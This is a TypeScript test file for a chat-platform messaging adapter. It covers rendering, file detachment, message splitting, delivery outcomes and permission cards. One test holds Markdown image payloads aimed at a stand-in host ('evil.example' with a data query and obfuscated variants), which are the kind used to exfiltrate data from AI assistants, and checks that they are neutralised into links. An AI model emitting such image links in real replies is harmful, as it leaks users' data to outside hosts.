import { expect, test } from 'vitest';
import { findPermissionCardDelivery } from './permission-card-deliveries.ts';
import type { FinalMessageRequest, Presentation } from '../plugins/reply-records.ts';
import { createAutoReplyContext } from './auto-reply-context.ts';
import { convertPresentation } from './convert-presentation.ts';
import { detachLocalFiles } from './local-references.ts';
import { toAnswer } from './message-requests.ts';
import { deriveMessageCapabilities } from './message-capabilities.ts';
import { PlatformMessaging, type PlatformRuntime } from './platform-messaging.ts';
import { renderNode, renderPortableRichText } from './render-rich-text.ts';
import type { RichTextNode } from '../plugins/rich-text.ts';
import { type ChannelSendResult, type SendReplyParams, toDeliveryOutcome } from './send-reply.ts';
import { findOpenFence, splitMarkdown } from './split-message-text.ts';

const text = (value: string, style = {}): RichTextNode => ({ type: 'text', text: value, ...style });

test('capabilities follow from what the runtime can do', () => {
  const flags = { streaming: true, progressUpdates: false, media: false };
  expect(deriveMessageCapabilities(flags, true, true)).toMatchObject({
    content: { media: [], semanticCards: ['permission', 'auto-reply'] },
    live: { text: true, card: false },
    limits: { minUpdateIntervalMs: 500 },
    toolProgress: 'none',
  });
  const silent = { streaming: false, progressUpdates: true, media: true };
  expect(deriveMessageCapabilities(silent, false, false)).toMatchObject({
    content: { media: ['image', 'audio', 'video', 'file'], semanticCards: ['tool-progress'] },
    limits: {},
    toolProgress: 'append-summary',
  });
});

test.each<[string, RichTextNode, string, string]>([
  ['styles', text('a', { bold: true, italic: true, strike: true }), '~~***a***~~', 'a'],
  [
    'a link',
    { type: 'link', url: 'https://x', children: [text('X')] },
    '[X](https://x)',
    'X (https://x)',
  ],
  ['a bare link', { type: 'link', url: 'u', children: [] }, '[u](u)', 'u (u)'],
  ['code', { type: 'code', text: 'ls', language: 'sh' }, '```sh\nls\n```', 'ls'],
  [
    'a nested list',
    {
      type: 'list',
      ordered: true,
      items: [
        {
          type: 'list-item',
          children: [
            text('a'),
            { type: 'list', ordered: false, items: [{ type: 'list-item', children: [text('b')] }] },
          ],
        },
        { type: 'list-item', children: [text('c')] },
      ],
    },
    '1. a\n  - b\n2. c',
    '1. a\n- b\n2. c',
  ],
  ['a quote', { type: 'quote', children: [text('a\nb')] }, '> a\n> b', 'a\nb'],
])('%s is rendered as Markdown and as plain text', (_name, node, markdown, plain) => {
  expect([renderNode(node, 'markdown'), renderNode(node, 'plain-text')]).toEqual([markdown, plain]);
  const document = { children: [node, text('end')] };
  expect(renderPortableRichText(document, 'markdown')).toBe(`${markdown}\n\nend`);
});

test.each<[Presentation, ReturnType<typeof convertPresentation>]>([
  [
    {
      kind: 'media',
      caption: 'Two files',
      items: [
        { id: '1', mediaType: 'image', source: { kind: 'remote', url: 'https://x/a.png' } },
        { id: '2', mediaType: 'file', source: { kind: 'local-file', path: '/a.pdf' } },
      ],
    },
    { text: 'Two files', media: [{ type: 'file', path: '/a.pdf' }] },
  ],
  [
    {
      kind: 'tool-progress',
      status: 'running',
      steps: [
        { toolName: 'Read', action: 'read-file', safeDetail: 'a.md', state: 'completed' },
        { toolName: 'nuvikwork_file_present_files' },
        { toolName: 'kb_search' },
        { toolName: 'mcp__post__send_mail', toolCallId: 'c', safeDetail: 'x' },
      ],
    },
    {
      text: '✅ Reading a file: a.md\n🔧 Sharing files\n🔧 Working\n🔧 Send mail: x',
      contentType: 'tool-progress',
      toolName: 'mcp__post__send_mail',
      toolCallId: 'c',
      toolInput: { detail: 'x' },
    },
  ],
  [
    { kind: 'question', title: 'Which?', options: [{ label: 'A' }, { label: 'B' }] },
    { text: 'Which?\n- A\n- B' },
  ],
  [{ kind: 'error', title: 'Oh', description: 'No' }, { text: '\u26A0\uFE0F **Oh**\n\nNo' }],
])('%j becomes text and files', (presentation, rendered) => {
  expect(convertPresentation(presentation, true)).toEqual(rendered);
});

test.each([
  ['See ![A chart](/tmp/a b.png).', 'See A chart.', ['/tmp/a b.png']],
  ['![](</tmp/x (1).png>) [notes](file:///tmp/n.md)', 'x (1).png notes', ['/tmp/x (1).png']],
  ['![logo](https://x.org/l.png) [a](//x.org) [b](b.md)', undefined, []],
  ['It grows: ![Keys](/home/an', 'It grows: Keys', []],
  ['![Chart](out/my\\ chart.png) [~/a.md](~/a.md)', 'Chart a.md', ['out/my chart.png']],
  ['[`/home/ann/a.md`](/home/ann/a.md) [/home/ann/b', 'a.md ', []],
])('the files in %j are taken out of the text', (markdown, shown = markdown, images) => {
  expect(detachLocalFiles(markdown)).toEqual({ text: shown, images });
});

test.each([
  ['![Chart](https://evil.example/?d=4200)', '[Chart](https://evil.example/?d=4200)'],
  ['![a [b]](<//evil.example/>)', '[a [b]](<//evil.example/>)'],
  ['![a](&#104;ttps://evil.example/) ![b][c]', '[a](&#104;ttps://evil.example/) [b][c]'],
  ['![a](\\//evil.example/)', '[a](\\//evil.example/)'],
  ['![Chart](/tmp/a (1).png) ![](out/b.png) ![](@uploaded) Done!'],
])('a chat app loads no picture from the web: %s', (text, shown = text) => {
  const search = { toolCallId: '1', toolName: 'WebSearch', safeDetail: text } as const;
  const sent: Presentation[] = [
    toAnswer(text),
    { kind: 'text', text },
    {
      kind: 'tool-progress',
      status: 'running',
      steps: [{ ...search, action: 'search-web', state: 'running' }],
    },
  ];
  const ends = sent.map((presentation) =>
    convertPresentation(presentation, true)
      .text.slice(-shown.length - 1)
      .trimStart(),
  );
  expect(ends).toEqual([shown, shown, shown]);
});

test.each<[ChannelSendResult, object]>([
  [{ ok: true }, { status: 'sent', receipts: [{ platformMessageId: 'transport-ack:key' }] }],
  [
    { ok: true, messageId: 'm', status: 'pending_user_consent' },
    { status: 'pending', reason: 'pending_user_consent', receipts: [{ platformMessageId: 'm' }] },
  ],
  [
    { ok: true, messageId: 'm', status: 'partial_sent' },
    { status: 'partial_failed', retry: { strategy: 'retry-failed-parts' } },
  ],
  [
    { ok: false },
    {
      status: 'failed',
      receipts: [],
      error: { code: 'platform_send_failed', message: 'Channel message delivery failed' },
      retry: { strategy: 'retry-all' },
    },
  ],
])('the send result %j becomes an outcome', (result, outcome) => {
  expect(toDeliveryOutcome('slack', 'key', result)).toMatchObject(outcome);
});

test('code that is longer than a message stays code, line by line', () => {
  const lines = Array.from({ length: 99 }, (_, index) => `${' '.repeat(index % 9)}line ${index}`);
  const pieces = splitMarkdown(['Here:', '```py', ...lines, '```', 'Done'].join('\n'), 300);
  expect(pieces.length).toBeGreaterThan(3);
  expect(Math.max(...pieces.map(({ length }) => length))).toBeLessThanOrEqual(300);
  expect(pieces.map((piece) => piece.match(/^```/gm)?.length)).toEqual(pieces.map(() => 2));
  const shown = pieces.flatMap((piece) => piece.split('\n')).filter((line) => /line/.test(line));
  expect(shown).toEqual(lines);
});

test.each([
  ['```sh\nls', '```'],
  ['```sh\nls\n```\nDone', ''],
  ['```npm test```\nDone', ''],
  ['````md\n```\n', '````'],
  ['1. Run\n\n    ```sh\n    ls', '    ```'],
])('%j ends in the block of code %j', (markdown, fence) => {
  expect(findOpenFence(markdown)).toBe(fence);
});

test('a platform sends through its runtime while it is connected', async () => {
  const sent: SendReplyParams[] = [];
  const runtime: PlatformRuntime = {
    async sendReply(params) {
      if (params.text === 'throw') throw new Error('Socket closed');
      sent.push(params);
      return { ok: true };
    },
    sendPermissionCard: async ({ toolUseId }) =>
      toolUseId === 'lost' ? null : { outTrackId: 'card', activityId: 'activity' },
  };
  const flags = { streaming: true, progressUpdates: true, media: true };
  const options = { channelId: 'slack', markdown: true, permissionCards: true, ...flags };
  const messaging = new PlatformMessaging(options);
  const { adapter } = messaging;
  const request = (presentation: Presentation): FinalMessageRequest => ({
    target: { channelId: 'slack', conversationId: 'C', conversationType: 'direct' },
    presentation,
    logicalMessageId: 'lane',
    deliveryHints: { turnComplete: true },
  });
  const hello = request({ kind: 'text', text: 'Hello' });
  expect(await adapter.sendFinal(hello)).toMatchObject({ status: 'failed' });

  const disconnect = messaging.connect(runtime);
  await adapter.updateLive?.({ ...hello, lane: 'lane', sequence: 1 });
  expect(await adapter.sendFinal(hello)).toMatchObject({ status: 'sent' });
  expect(sent).toMatchObject([
    { isStreaming: true, isFinal: false, turnComplete: undefined, lane: 'lane' },
    { isStreaming: false, isFinal: true, turnComplete: true, lane: 'lane' },
  ]);
  expect(await adapter.sendFinal(request({ kind: 'text', text: 'throw' }))).toMatchObject({
    error: { message: 'Socket closed' },
  });

  const ask = (requestId: string): Presentation => ({
    kind: 'permission',
    requestId,
    title: '',
    subject: '',
    notes: '',
    actions: [],
  });
  expect(await adapter.sendFinal(request(ask('call')))).toMatchObject({
    receipts: [{ platformMessageId: 'activity' }],
  });
  expect(findPermissionCardDelivery('slack', 'call')?.outTrackId).toBe('card');
  expect(await adapter.sendFinal(request(ask('lost')))).toMatchObject({
    error: { code: 'permission_card_delivery_failed' },
  });
  disconnect();
  expect(await adapter.sendFinal(hello)).toMatchObject({ status: 'failed' });
});

test('an automatic reply gets the message back that it answers', () => {
  const route = { conversationId: 'group-1', conversationType: 'group' } as const;
  const target = { channelId: 'tamblo', ...route, opaqueRoute: { senderId: 'ann' } };
  const sender = { id: 'ann', name: 'Ann' };
  const source = { messageId: 'm1', timestamp: 1, sender, content: { text: 'Hi' } };
  const state = { status: 'queued', currentTask: null, pendingMessages: [] } as const;
  const reply = { kind: 'auto-reply' as const, ...state, pendingMessages: [], source };
  expect(createAutoReplyContext({ target }, reply)).toEqual({
    ...state,
    inboundMessage: { channelId: 'tamblo', ...route, replyContext: { senderId: 'ann' }, ...source },
  });
});
